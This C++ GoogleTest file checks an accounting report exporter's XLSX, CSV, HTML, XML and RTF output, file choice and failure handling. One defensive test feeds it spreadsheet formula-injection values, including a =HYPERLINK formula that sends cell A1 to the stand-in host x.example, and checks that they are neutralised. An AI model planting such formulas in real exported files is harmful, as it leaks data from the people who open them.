#include "shell/export.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <map>
#include <regex>
#include <sstream>
#include <string>
#include <vector>

#include "runtime/dates.h"
#include "runtime/export_chooser.h"
#include "runtime/text.h"
#include "runtime/textfile.h"
#include "runtime/ui.h"

namespace brnx6 {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::HasSubstr;

std::string slurp(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

// One member of a zip file, as the unzip tool reads it.
std::string unzipped(const fs::path& zip, const std::string& member) {
  // Needs the unzip tool on the machine. If the tool or the member is not there, nothing arrives
  // on the pipe and the result is an empty string.
  const std::string command = "unzip -p '" + zip.string() + "' '" + member + "'";
  std::FILE* pipe = ::popen(command.c_str(), "r");
  if (pipe == nullptr) return {};
  std::string out;
  char buf[4096];
  for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, pipe)) > 0;) out.append(buf, n);
  ::pclose(pipe);
  return out;
}

// The word boundary stops a short name from matching the end of a longer one: "t" does not match
// inside ht="15". Entities are not decoded, so expected values are written with "&amp;" and the
// like.
std::string attribute(const std::string& attributes, const std::string& name) {
  std::smatch m;
  if (std::regex_search(attributes, m, std::regex("\\b" + name + "=\"([^\"]*)\""))) return m[1];
  return {};
}

// A cell of a worksheet as a reader finds it: its type ("n" for a number, "inlineStr" for a
// text), its value, and the number format its style gives.
struct Cell {
  bool present = false;
  std::string type;
  std::string value;
  std::string format;
};

// Searches the XML with regular expressions rather than a parser, so it depends on the order of
// attributes: r must come first in a cell, and numFmtId directly before formatCode. A change in
// how the exporter writes these breaks the lookups even if the workbook stays valid.
class Workbook {
 public:
  explicit Workbook(const fs::path& file)
      : sheet_(unzipped(file, "xl/worksheets/sheet1.xml")),
        styles_(unzipped(file, "xl/styles.xml")),
        workbook(unzipped(file, "xl/workbook.xml")),
        core(unzipped(file, "docProps/core.xml")) {
    const std::regex fmt("<numFmt numFmtId=\"(\\d+)\" formatCode=\"([^\"]*)\"");
    for (std::sregex_iterator i(styles_.begin(), styles_.end(), fmt), end; i != end; ++i)
      numFmts_[(*i)[1]] = (*i)[2];
    // A cell's style number counts the xf entries of cellXfs alone, and a styles part can hold
    // other xf lists, so the search is cut down to this section. If the section is absent, substr
    // throws and the test fails here.
    const auto xfs = styles_.find("<cellXfs");
    const std::string cellXfs = styles_.substr(xfs, styles_.find("</cellXfs>") - xfs);
    const std::regex xf("<xf ([^>]*?)/?>");
    for (std::sregex_iterator i(cellXfs.begin(), cellXfs.end(), xf), end; i != end; ++i)
      xfFormats_.push_back(attribute((*i)[1], "numFmtId"));
  }

  // Looks up one cell by its reference, such as "B2". A cell the sheet does not contain comes back
  // with present false, which is how the tests tell an empty value from a zero.
  Cell cell(const std::string& ref) const {
    Cell c;
    std::smatch m;
    // The quote after the reference keeps A1 from matching A10. A cell closed at once takes the
    // first branch and leaves the third group, its content, empty.
    const std::regex re("<c r=\"" + ref + "\"([^>]*?)(/>|>(.*?)</c>)");
    if (!std::regex_search(sheet_, m, re)) return c;
    c.present = true;
    const std::string attrs = m[1], inner = m[3];
    c.type = attribute(attrs, "t");
    // In a worksheet a cell without a type attribute is a number.
    if (c.type.empty()) c.type = "n";
    std::smatch v;
    // Numbers keep their value in a v element, inline texts in a t element.
    if (std::regex_search(inner, v, std::regex("<(v|t)[^>]*>([^<]*)</(v|t)>"))) c.value = v[2];
    const std::string s = attribute(attrs, "s");
    if (!s.empty()) {
      // The style leads to the format in two steps: s picks an entry of xfFormats_, and the id
      // found there picks the format code. An id that the file does not define is reported as
      // "builtin" with its number.
      const std::string id = xfFormats_.at(std::stoul(s));
      c.format = numFmts_.count(id) ? numFmts_.at(id) : "builtin " + id;
    }
    return c;
  }

 private:
  std::string sheet_, styles_;
  std::map<std::string, std::string> numFmts_;
  std::vector<std::string> xfFormats_;

 public:
  std::string workbook, core;
};

class Export : public ::testing::Test {
 protected:
  void SetUp() override {
    // The process id and the test name keep the folders apart when several test processes run at
    // once; what an earlier run left under the same name is removed first.
    dir_ = fs::temp_directory_path() /
           ("brnx6-export-" + std::to_string(::getpid()) + "-" +
            ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::remove_all(dir_);
    fs::create_directories(dir_);
  }
  void TearDown() override { fs::remove_all(dir_); }

  void column(std::int16_t id, const char* name, const char* picture) {
    QHL.clear();
    QHL->ID = id;
    QHL->NOMBRE = name;
    QHL->LONGITUD = 100;
    QHL->PICT = picture;
    QHL.add();
  }
  void options(std::initializer_list<std::string_view> rows) { setExportOptions(FIELDPAR, rows); }
  void line(std::initializer_list<std::pair<std::size_t, std::string>> values) {
    // Clears the row buffer, not the list: earlier rows stay, and columns that this row does not
    // name stay empty.
    QDAT.clear();
    // C is indexed by the column's ID, not by its place in the export: {6, "1105"} fills C[6].
    for (const auto& [c, v] : values) QDAT->C[c] = v;
    QDAT.add();
  }

  // A trial balance's export, cut to six columns: the break key, two amounts, the account code
  // (a text of digits), its name, and a date.
  void trialBalance() {
    column(1, "Clasificador", "@s180");
    column(2, "Saldo Inicial", "@n(21.2)");
    column(6, "Cuenta", "@S20");
    column(7, "Descripción", "@S60");
    column(11, "Saldo Final", "@n(21.2)");
    column(15, "Fecha", "@d6.");
    // Options are known by their position, counted from 1: row 1 lists the column IDs to export
    // and row 8 the formats on offer.
    options({"1,2,6,7,11,15,", ";", "Spanish", "", "1", "", "11", "HTML|EXCEL|WORD|ASCII|XML|",
             "REPORT"});
    // Values are handed over as texts, the date too, as its day number.
    line({{1, "01 - Administración"},
          {2, "1234.5"},
          {6, "1105"},
          {7, "Caja & \"Bancos\"; <general>"},
          {11, "-1234.567"},
          {15, std::to_string(dateFromYMD(2025, 3, 15))}});
    // Columns 1, 2 and 15 are left out while column 11 holds a zero, so the tests can tell an
    // empty value from a zero.
    line({{6, "0105"}, {7, "Débitos"}, {11, "0"}});
  }

  ExportOutcome exportTo(ExportChooser& chooser, std::uint8_t silent = 0, std::uint8_t open = 0) {
    Exporter exporter(ui_, chooser, printer_);
    exporter.setUtf8Text(utf8_);
    const fs::path folder = fs::current_path();
    fs::current_path(dir_);
    const std::string file = exportFileName("Brnx6:RptSACp");
    fs::current_path(folder);
    return exporter.WINEXPEXCEL(QHL, QDAT, FIELDPAR, 0, "Balance de Prueba", silent, open, file);
  }
  ExportOutcome exportTo(const fs::path& file, std::string format = {}) {
    HeadlessExportChooser chooser(file.string(), std::move(format));
    return exportTo(chooser);
  }

  std::vector<std::string> filesInDir() const {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(dir_)) names.push_back(e.path().filename());
    std::sort(names.begin(), names.end());
    return names;
  }

  fs::path dir_;
  Queue<QHLRow> QHL;
  Queue<QDATRow> QDAT;
  Queue<QFIELDPARRow> FIELDPAR;
  HeadlessUi ui_;
  ExportPrinter printer_;
  bool utf8_ = false;
};

TEST_F(Export, ExcelCellsAreNumbersDatesAndTextsAsTheirPicturesSay) {
  trialBalance();
  const fs::path file = dir_ / "balance.xlsx";
  const ExportOutcome out = exportTo(file);
  ASSERT_EQ(out.result, ExportOutcome::Result::Written) << out.error;
  EXPECT_EQ(out.path, file.string());

  const Workbook book(file);
  // The column names are the header row.
  const char* header[] = {"Clasificador", "Saldo Inicial", "Cuenta",
                          "Descripción",  "Saldo Final",   "Fecha"};
  // Columns take their letters from their place in the list, not from their ID: ID 11 is the fifth
  // column and lands in E.
  for (int c = 0; c < 6; ++c) {
    const Cell h = book.cell(std::string(1, static_cast<char>('A' + c)) + "1");
    EXPECT_EQ(h.type, "inlineStr");
    EXPECT_EQ(h.value, header[c]);
  }
  struct Expected {
    const char* ref;
    const char* type;
    const char* value;
    const char* format;
  };
  // A workbook keeps the full value and leaves rounding to the cell's format, so E2 holds
  // -1234.567 where the text formats write -1234.57.
  const Expected cells[] = {
      {"A2", "inlineStr", "01 - Administración", ""},
      {"B2", "n", "1234.5", "#,##0.00;(#,##0.00)"},
      {"C2", "inlineStr", "1105", ""},  // an account code stays a text
      {"D2", "inlineStr", "Caja &amp; \"Bancos\"; &lt;general&gt;", ""},
      {"E2", "n", "-1234.567", "#,##0.00;(#,##0.00)"},
      {"F2", "n", "45731", "dd\\.mm\\.yyyy"},  // 15 March 2025 in the spreadsheet's count
      {"C3", "inlineStr", "0105", ""},         // its leading zero kept
      {"E3", "n", "0", "#,##0.00;(#,##0.00)"},
  };
  for (const auto& e : cells) {
    SCOPED_TRACE(e.ref);
    const Cell c = book.cell(e.ref);
    ASSERT_TRUE(c.present);
    EXPECT_EQ(c.type, e.type);
    EXPECT_EQ(c.value, e.value);
    // An empty expected format means that the format is not checked.
    if (*e.format) EXPECT_EQ(c.format, e.format);
  }
  // Empty values are empty cells, not zeros.
  EXPECT_FALSE(book.cell("A3").present);
  EXPECT_FALSE(book.cell("B3").present);
  EXPECT_FALSE(book.cell("F3").present);
  EXPECT_THAT(book.workbook, HasSubstr("<sheet name=\"Balance de Prueba\""));
  EXPECT_THAT(book.core, HasSubstr("<dc:title>Balance de Prueba</dc:title>"));
}

TEST_F(Export, AsciiIsDelimitedLatin1ForPrograms) {
  trialBalance();
  const fs::path file = dir_ / "balance.csv";
  ASSERT_EQ(exportTo(file).result, ExportOutcome::Result::Written);
  EXPECT_EQ(utf8FromLatin1(slurp(file)),
            "Clasificador;Saldo Inicial;Cuenta;Descripción;Saldo Final;Fecha\r\n"
            "01 - Administración;1234.50;1105;\"Caja & \"\"Bancos\"\"; <general>\";-1234.57;"
            "2025-03-15\r\n"
            ";;0105;Débitos;0.00;\r\n");
  EXPECT_EQ(slurp(file).find("\xC3"), std::string::npos);  // no UTF-8 left in the file

  // On request UTF-8, after the byte-order mark that tells a spreadsheet so.
  utf8_ = true;
  ASSERT_EQ(exportTo(file).result, ExportOutcome::Result::Written);
  const std::string utf8 = slurp(file);
  EXPECT_EQ(utf8.substr(0, 3), "\xEF\xBB\xBF");
  EXPECT_TRUE(utf8.substr(3).starts_with("Clasificador;Saldo Inicial;Cuenta;Descripción;")) << utf8;
}

// A text a spreadsheet would run as a formula is marked as text; numbers keep their sign.
TEST_F(Export, DelimitedTextCellsThatLookLikeFormulasAreMarkedAsText) {
  column(7, "Descripción", "@S60");
  column(11, "Saldo Final", "@n(21.2)");
  options({"7,11,", ";", "Spanish", "", "1", "", "11", "ASCII|", "REPORT"});
  line({{7, "=HYPERLINK(\"http://x.example/?\"&A1,\"Ver\")"}, {11, "-5.5"}});
  line({{7, "+1+2"}, {11, "+3"}});
  line({{7, "-2+3"}, {11, "=1+1"}});
  line({{7, "@SUM(A1:A9)"}, {11, "0"}});
  line({{7, "Caja - Bancos"}, {11, "1e3"}});
  // What a spreadsheet skips before a formula: blanks, a tab, a carriage return.
  line({{7, "  =1+1"}, {11, "1"}});
  line({{7, "\t=1+1"}, {11, "1"}});
  line({{7, "\r=1+1"}, {11, "1"}});
  for (const char* name : {"formulas.csv", "formulas.txt"}) {
    SCOPED_TRACE(name);
    ASSERT_EQ(exportTo(dir_ / name, "ASCII").result, ExportOutcome::Result::Written);
    EXPECT_EQ(utf8FromLatin1(slurp(dir_ / name)),
              "Descripción;Saldo Final\r\n"
              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Ver\"\")\";-5.50\r\n"
              "'+1+2;3.00\r\n"
              "'-2+3;'=1+1\r\n"
              "'@SUM(A1:A9);0.00\r\n"
              "Caja - Bancos;1000.00\r\n"
              "'  =1+1;1.00\r\n"
              "'\t=1+1;1.00\r\n"
              "\"'\r=1+1\";1.00\r\n");
  }
}

TEST_F(Export, HtmlShowsValuesAsTheReportPrintsThem) {
  trialBalance();
  const fs::path file = dir_ / "balance.html";
  ASSERT_EQ(exportTo(file).result, ExportOutcome::Result::Written);
  // Amounts follow their picture: -1234.567 is rounded and shown as (1,234.57), where the
  // delimited and XML files keep a minus sign and no thousands separator. An empty amount still
  // gets its right-aligned cell.
  EXPECT_EQ(slurp(file),
            "<!DOCTYPE html>\n<html lang=\"es\">\n<head>\n<meta charset=\"utf-8\">\n"
            "<title>Balance de Prueba</title>\n"
            "<style>table{border-collapse:collapse}th,td{border:1px solid #999;padding:2px 6px}"
            "td.n{text-align:right}</style>\n</head>\n<body>\n<table>\n"
            "<thead><tr><th>Clasificador</th><th>Saldo Inicial</th><th>Cuenta</th>"
            "<th>Descripción</th><th>Saldo Final</th><th>Fecha</th></tr></thead>\n<tbody>\n"
            "<tr><td>01 - Administración</td><td class=\"n\">1,234.50</td><td>1105</td>"
            "<td>Caja &amp; &quot;Bancos&quot;; &lt;general&gt;</td>"
            "<td class=\"n\">(1,234.57)</td><td>15.03.2025</td></tr>\n"
            "<tr><td></td><td class=\"n\"></td><td>0105</td><td>Débitos</td>"
            "<td class=\"n\">0.00</td><td></td></tr>\n"
            "</tbody>\n</table>\n</body>\n</html>\n");
}

TEST_F(Export, XmlCarriesTheColumnListAndOneElementPerValue) {
  trialBalance();
  const fs::path file = dir_ / "balance.xml";
  ASSERT_EQ(exportTo(file).result, ExportOutcome::Result::Written);
  EXPECT_EQ(slurp(file),
            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
            "<REPORT TITULO=\"Balance de Prueba\">\n"
            "  <COLUMNAS>\n"
            "    <COLUMNA ID=\"1\" NOMBRE=\"Clasificador\" PICT=\"@s180\"/>\n"
            "    <COLUMNA ID=\"2\" NOMBRE=\"Saldo Inicial\" PICT=\"@n(21.2)\"/>\n"
            "    <COLUMNA ID=\"6\" NOMBRE=\"Cuenta\" PICT=\"@S20\"/>\n"
            "    <COLUMNA ID=\"7\" NOMBRE=\"Descripción\" PICT=\"@S60\"/>\n"
            "    <COLUMNA ID=\"11\" NOMBRE=\"Saldo Final\" PICT=\"@n(21.2)\"/>\n"
            "    <COLUMNA ID=\"15\" NOMBRE=\"Fecha\" PICT=\"@d6.\"/>\n"
            "  </COLUMNAS>\n"
            "  <FILA><C1>01 - Administración</C1><C2>1234.50</C2><C6>1105</C6>"
            "<C7>Caja &amp; &quot;Bancos&quot;; &lt;general&gt;</C7><C11>-1234.57</C11>"
            "<C15>2025-03-15</C15></FILA>\n"
            "  <FILA><C1></C1><C2></C2><C6>0105</C6><C7>Débitos</C7><C11>0.00</C11>"
            "<C15></C15></FILA>\n"
            "</REPORT>\n");
}

TEST_F(Export, WordIsAnRtfTableWithTheSameValues) {
  trialBalance();
  const fs::path file = dir_ / "balance.rtf";
  ASSERT_EQ(exportTo(file, "WORD").result, ExportOutcome::Result::Written);
  const std::string rtf = slurp(file);
  EXPECT_EQ(rtf.rfind("{\\rtf1\\ansi", 0), 0u);
  // RTF writes ó as its Unicode number, 243, followed by a "?" for readers that cannot show it.
  EXPECT_THAT(rtf, HasSubstr("{\\b Descripci\\u243?n}\\cell"));
  EXPECT_THAT(rtf, HasSubstr("\\qr (1,234.57)\\cell"));
  EXPECT_THAT(rtf, HasSubstr("Caja & \"Bancos\"; <general>\\cell"));
  // Every row has one cell per column.
  std::size_t rows = 0, cells = 0;
  // The searches match only the ends of rows and cells: \trowd does not contain "\row", and the
  // newline after "\cell" rules out \cellx.
  for (auto at = rtf.find("\\row"); at != std::string::npos; at = rtf.find("\\row", at + 1)) ++rows;
  for (auto at = rtf.find("\\cell\n"); at != std::string::npos; at = rtf.find("\\cell\n", at + 1))
    ++cells;
  EXPECT_EQ(rows, 3u);
  // Three rows, the header included, of six cells.
  EXPECT_EQ(cells, 18u);
  EXPECT_EQ(rtf.substr(rtf.size() - 2), "}\n");
}

// The voucher/document report exports without a column list and without option row 1.
TEST_F(Export, WithoutColumnListTheDataListIsExportedAsItIs) {
  options({"", ";", "Spanish", "", "1", "", "", "HTML|EXCEL|WORD|ASCII|XML|", "REPORT"});
  line({{1, "01 - Ventas"}, {4, "5.5"}});
  line({{2, "CB - Caja"}});
  const fs::path file = dir_ / "docto.txt";
  ASSERT_EQ(exportTo(file).result, ExportOutcome::Result::Written);
  // Without a column list the names are made from the positions, up to column 4, the last one that
  // a row fills. There is no picture either, so 5.5 is not padded to 5.50.
  EXPECT_EQ(slurp(file), "C1;C2;C3;C4\r\n01 - Ventas;;;5.5\r\n;CB - Caja;;\r\n");
}

TEST_F(Export, TheChoiceOfFormatAndFile) {
  trialBalance();
  struct Case {
    const char* name;
    const char* formats;  // option row 8
    const char* file;     // what the user gives, in dir_
    const char* format;
    ExportOutcome::Result result;
    const char* written;  // the file that results, in dir_
  };
  const Case cases[] = {
      {"by extension", "HTML|EXCEL|", "a.htm", "", ExportOutcome::Result::Written, "a.htm"},
      {"extension added", "EXCEL|HTML|", "b", "", ExportOutcome::Result::Written, "b.xlsx"},
      {"format wins", "HTML|XML|", "c.datos", "xml", ExportOutcome::Result::Written, "c.datos.xml"},
      // The file says what it holds: no workbook named .csv, no RTF named .doc.
      {"extension follows the format", "ASCII|EXCEL|", "e.csv", "excel",
       ExportOutcome::Result::Written, "e.xlsx"},
      {"no .doc file", "WORD|", "f.doc", "", ExportOutcome::Result::Written, "f.doc.rtf"},
      {"not offered", "HTML|EXCEL|", "d.xml", "", ExportOutcome::Result::Failed, ""},
      {"gives up", "HTML|", "", "", ExportOutcome::Result::Cancelled, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(dir_);
    fs::create_directories(dir_);
    FIELDPAR.get(8);
    FIELDPAR->FIELDPAR = c.formats;
    FIELDPAR.put();
    ui_.messages.clear();
    HeadlessExportChooser chooser(*c.file ? (dir_ / c.file).string() : "", c.format);

    const ExportOutcome out = exportTo(chooser);

    EXPECT_EQ(out.result, c.result) << out.error;
    if (*c.written) {
      EXPECT_THAT(filesInDir(), ElementsAre(c.written));
    } else {
      EXPECT_TRUE(filesInDir().empty());
    }
    EXPECT_EQ(ui_.messages.size(), c.result == ExportOutcome::Result::Failed ? 1u : 0u);
  }
}

TEST_F(Export, TheChooserIsOfferedTheCallersFormatsTitleAndFile) {
  trialBalance();
  HeadlessExportChooser chooser;
  exportTo(chooser);
  ASSERT_EQ(chooser.requests.size(), 1u);
  const ExportRequest& r = chooser.requests[0];
  EXPECT_EQ(r.title, "Balance de Prueba");
  EXPECT_THAT(r.formats, ElementsAre("HTML", "EXCEL", "WORD", "ASCII", "XML"));
  // The colon of the report name becomes an underscore, and no extension is suggested because the
  // format is still open.
  EXPECT_EQ(r.suggestedPath, dir_.string() + "/Brnx6_RptSACp");
}

TEST_F(Export, WithoutAskingItGoesToTheCallersFileAndOpensIt) {
  trialBalance();
  HeadlessExportChooser chooser;
  const ExportOutcome out = exportTo(chooser, 1, 1);
  ASSERT_EQ(out.result, ExportOutcome::Result::Written) << out.error;
  EXPECT_TRUE(chooser.requests.empty());
  // With nobody asked, the file takes the format HTML, the first in option row 8, and its
  // extension.
  EXPECT_EQ(out.path, dir_.string() + "/Brnx6_RptSACp.html");
  EXPECT_THAT(ui_.openedFiles, ElementsAre(out.path));
}

TEST_F(Export, PrintingGoesToTheHostsPrinterWithShownValues) {
  trialBalance();
  FIELDPAR.get(8);
  FIELDPAR->FIELDPAR = "HTML|EXCEL|WORD|ASCII|XML|PRT|";
  FIELDPAR.put();

  // printer_ is still unset here, so PRT must be held back although option row 8 lists it.
  HeadlessExportChooser unprintable;
  exportTo(unprintable);
  EXPECT_THAT(unprintable.requests.at(0).formats, ::testing::Not(::testing::Contains("PRT")));

  std::vector<std::string> printed;
  printer_ = [&printed](const ExportSheet& sheet) {
    // Index 4 is the fifth exported column, Saldo Final. exportShown gives the amount as the
    // report prints it, with parentheses for a negative.
    for (const auto& row : sheet.rows) printed.push_back(exportShown(sheet.columns[4], row[4]));
    return FileStatus{};
  };
  HeadlessExportChooser chooser("", "PRT");
  EXPECT_EQ(exportTo(chooser).result, ExportOutcome::Result::Printed);
  EXPECT_THAT(printed, ElementsAre("(1,234.57)", "0.00"));
}

TEST_F(Export, AFailedExportLeavesNoFileBehindAndKeepsTheOldOne) {
  trialBalance();
  // A folder where the file should go: the finished export cannot be put in its place.
  fs::create_directories(dir_ / "taken.xlsx");
  ExportOutcome out = exportTo(dir_ / "taken.xlsx");
  EXPECT_EQ(out.result, ExportOutcome::Result::Failed);
  ASSERT_EQ(ui_.messages.size(), 1u);
  EXPECT_EQ(ui_.messages[0].caption, "Exportacion");
  EXPECT_THAT(ui_.messages[0].text, HasSubstr((dir_ / "taken.xlsx").string()));
  // The one entry is the folder made above, so no temporary file was left.
  EXPECT_THAT(filesInDir(), ElementsAre("taken.xlsx"));

  // A folder that does not exist is not created; the export fails and the message names the path.
  out = exportTo(dir_ / "no-existe" / "balance.xlsx");
  EXPECT_EQ(out.result, ExportOutcome::Result::Failed);
  EXPECT_THAT(ui_.messages.back().text, HasSubstr("no-existe/balance.xlsx"));

  // A successful export replaces an earlier file whole.
  std::ofstream(dir_ / "old.csv") << "contenido anterior que es más largo que la exportación\n"
                                  << std::string(500, 'x');
  ASSERT_EQ(exportTo(dir_ / "old.csv").result, ExportOutcome::Result::Written);
  EXPECT_EQ(slurp(dir_ / "old.csv").rfind("Clasificador;", 0), 0u);
  EXPECT_THAT(filesInDir(), ElementsAre("old.csv", "taken.xlsx"));
}

TEST_F(Export, TheCallersListsAreLeftAsTheyWere) {
  trialBalance();
  QDAT.get(1);
  // Changed in the buffer without a put, so the list does not hold this text. The export walks the
  // same lists and must put back both their positions and this unsaved edit.
  QDAT->C[3] = "en edición";
  QHL.get(2);
  const ExportOutcome out = exportTo(dir_ / "x.xml");
  ASSERT_EQ(out.result, ExportOutcome::Result::Written);
  EXPECT_EQ(QDAT.pointer(), 1u);
  EXPECT_EQ(QDAT->C[3], "en edición");
  EXPECT_EQ(QHL.pointer(), 2u);
  EXPECT_EQ(QHL->NOMBRE, "Saldo Inicial");
  EXPECT_EQ(QDAT.records(), 2u);
}

}  // namespace
}  // namespace brnx6
